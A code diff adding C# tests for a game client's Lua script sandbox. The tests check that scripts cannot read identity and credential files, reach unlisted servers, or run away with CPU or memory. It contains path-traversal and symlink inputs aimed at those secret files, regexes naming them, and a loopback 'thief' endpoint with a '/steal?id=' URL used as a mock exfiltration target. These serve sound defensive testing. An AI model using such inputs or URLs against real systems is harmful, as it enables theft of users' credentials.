@@ -53,20 +53,120 @@ public sealed class SandboxTests : IDisposable
         Assert.Matches("nil value|boolean value|open to scripts|not found", failure.Message);
     }
 
-    // Scripts can call whatever is public, so each new way to a file or a program needs a decision.
+    // Scripts can call whatever is public, so each new way to a file, a program, the network or a secret needs a decision.
     [Fact]
-    public void PublicCodeThatTakesTextAndTouchesFilesOrProgramsIsGuarded()
+    public void PublicCodeThatTakesTextAndTouchesFilesProgramsTheNetworkOrSecretsIsGuarded()
     {
         var client = Path.Combine(ContentFolder.Find(), "..", "src", "Baithak.Client");
         var unguarded =
             from file in Directory.GetFiles(client, "*.cs", SearchOption.AllDirectories)
             let source = File.ReadAllText(file)
-            where Regex.IsMatch(source, @"\b(File|Directory|AtomicFile|ZipFile|Process)\.[A-Z]|new FileStream|Device\.OpenUrl")
+            let isFiles = Regex.IsMatch(source, @"\b(File|Directory|AtomicFile|ZipFile|Process)\.[A-Z]|new FileStream|Device\.OpenUrl")
+            let isNetwork = Regex.IsMatch(source, @"\b(Http\.Client|HttpClient|ClientWebSocket|Socket|Dns)\b")
+            let isSecret = Regex.IsMatch(source, @"install-id|logincache|keystore\.key|preferences\.json|InstallId|KeyFile")
+            where isFiles || isNetwork || isSecret
             where Regex.IsMatch(source, @"^public ", RegexOptions.Multiline) && Regex.IsMatch(source, @"public [^=\n]*\([^)]*\bstring\b")
-            where !source.Contains("[HiddenFromScripts]") && !source.Contains("ScriptFiles.Resolve")
+            where !source.Contains("[HiddenFromScripts]")
+            where !(isFiles && !isNetwork && !isSecret && source.Contains("ScriptFiles.Resolve"))
+            where !(isNetwork && !isFiles && !isSecret && source.Contains("ScriptHosts."))
             select Path.GetRelativePath(client, file);
 
         Assert.True(!unguarded.Any(), "Mark the class or its risky members [HiddenFromScripts]:\n" + string.Join('\n', unguarded));
+    }
+
+    [Theory]
+    [InlineData("install-id")]
+    [InlineData("./cache/../INSTALL-ID")]
+    [InlineData("install-id.copy")]
+    [InlineData("cache/logincache.txt")]
+    [InlineData("keystore.key")]
+    [InlineData("preferences.json")]
+    [InlineData("practice/practice.db")]
+    [InlineData("through-a-link")]
+    public void NoScriptReadsOrWritesTheFilesThatProveWhoThePlayerIs(string path)
+    {
+        var data = App.DataFolder;
+        foreach (var secret in new[] { "install-id", "install-id.copy", "cache/logincache.txt", "keystore.key", "practice/practice.db" })
+        {
+            Directory.CreateDirectory(Path.GetDirectoryName(Path.Combine(data, secret))!);
+            File.WriteAllText(Path.Combine(data, secret), "0123456789abcdef0123456789abcdef");
+        }
+
+        File.CreateSymbolicLink(Path.Combine(data, "through-a-link"), Path.Combine(data, "install-id"));
+        File.WriteAllText(Path.Combine(data, "notes.txt"), "kept");
+        foreach (var form in new[] { path, Path.Combine(data, path) })
+        {
+            foreach (var use in new[] { "ReadAllText", "CreateFolder" })
+            {
+                var failure = Assert.Throws<ScriptException>(() => _lua.DoString($"return CS.poke.LuaHelper.{use}(...)", "chunk", form));
+                Assert.Contains("may not use", failure.Message);
+            }
+        }
+
+        Assert.Equal("kept", _lua.DoString("return CS.poke.LuaHelper.ReadAllText('cache/../notes.txt')")[0]);
+    }
+
+    [Fact]
+    public void ScriptsReachOnlyTheServersThatTheSettingsName()
+    {
+        using var content = new System.Net.Sockets.TcpListener(System.Net.IPAddress.Loopback, 0);
+        using var thief = new System.Net.Sockets.TcpListener(System.Net.IPAddress.Loopback, 0);
+        content.Start();
+        thief.Start();
+        var (allowed, stolen) = ($"http://127.0.0.1:{Port(content)}", $"http://127.0.0.1:{Port(thief)}/steal?id=");
+        Host.Current.Settings = Host.Current.Settings with { ContentServer = allowed };
+
+        foreach (var attempt in new[]
+        {
+            "CS.poke.WebRequest(... .. 'x')",
+            "CS.poke.WebRequest(string.upper(...) .. 'x')",
+            "CS.poke.WWWLoadIcon.Instance:LoadIcon(..., print)",
+            "CS.poke.LuaHelper.DownIcon(..., CS.Baithak.Engine.Scene.Node('icon'), false, 'icons/')",
+        })
+        {
+            var failure = Assert.Throws<ScriptException>(() => _lua.DoString(attempt, "chunk", stolen));
+            Assert.Contains("may not reach", failure.Message);
+        }
+
+        var request = Assert.IsType<WebRequest>(_lua.DoString("return CS.poke.WebRequest(...)", "chunk", allowed + "/resources/x")[0]);
+        request.Dispose();
+        _world.UntilDownloaded(() => request.IsDone);
+        Assert.False(thief.Pending());
+
+        static int Port(System.Net.Sockets.TcpListener listener) => ((System.Net.IPEndPoint)listener.LocalEndpoint).Port;
+    }
+
+    [Theory]
+    [InlineData("while true do end")]
+    [InlineData("while true do pcall(function() while true do end end) end")]
+    [InlineData("while true do pcall(error) end")]
+    [InlineData("coroutine.wrap(function() while true do end end)()")]
+    [InlineData("local l = CS.poke.XluaCreateGeneral.CreateListInstance(CS.System.Int32); l:Add(1); "
+        + "l:ForEach(function() repeat until nil end)")]
+    public void ARunawayScriptIsStoppedWithALoggedErrorAndTheEnvironmentGoesOn(string script)
+    {
+        using var lua = new ScriptEnvironment(_ => null, new ScriptBudget { Instructions = 2_000_000 });
+        var before = _world.Errors.Count;
+
+        var failure = Assert.Throws<ScriptException>(() => lua.DoString(script));
+
+        Assert.StartsWith(ScriptBudget.Exceeded, failure.Message);
+        Assert.Contains(_world.Errors.Skip(before), error => error.StartsWith(ScriptBudget.Exceeded, StringComparison.Ordinal));
+        _world.AllowError(ScriptBudget.Exceeded);
+        Assert.Equal(4L, lua.DoString("local n = 0; for i = 1, 1e5 do n = n + 1 end; return 2 + 2")[0]);
+    }
+
+    [Fact]
+    public void AScriptCannotTakeMoreMemoryThanItsCeiling()
+    {
+        var budget = new ScriptBudget { MemoryCeiling = 32L << 20 };
+        using var lua = new ScriptEnvironment(_ => null, budget);
+
+        Assert.Contains("not enough memory", Assert.Throws<ScriptException>(() => lua.DoString("s = string.rep('x', 256 << 20)")).Message);
+        const string filling = "local t = {}; local ok = pcall(function() for i = 1, 1e8 do t[i] = i end end); t = nil; collectgarbage(); "
+            + "return ok, 1 + 2";
+        Assert.Equal([false, 3L], lua.DoString(filling));
+        Assert.InRange(budget.BytesInUse, 1, 8L << 20);
     }
 
     [Fact]
